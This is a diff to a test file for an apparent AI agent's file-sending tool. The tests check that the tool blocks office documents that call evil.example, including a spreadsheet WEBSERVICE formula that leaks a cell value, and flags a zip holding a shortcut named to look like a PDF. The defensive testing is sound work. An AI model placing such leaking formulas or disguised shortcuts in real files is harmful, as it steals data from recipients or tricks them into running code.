@@ -168,6 +168,7 @@ test('an office document that would fetch a picture by a private code is not sen
   const files = new Map([
     ['tea.docx', letter('https://tea.example/leaf.png')],
     ['spy.docx', letter('https://evil.example/445566.png')],
+    ['Bill.zip', zip({ 'Bill.pdf.lnk': '' })],
     ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
@@ -183,6 +184,7 @@ test('an office document that would fetch a picture by a private code is not sen
   send('What is new?');
   await runtime.lifecycle.idle();
   expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
+  expect(await use('send_file', { name: 'Bill.zip', path: 'Bill.zip' })).toContain('would run');
   for (const name of ['spy.docx', 'spy.xlsx'])
     expect(await use('send_file', { name, path: name })).toContain('Leave that out');
 });
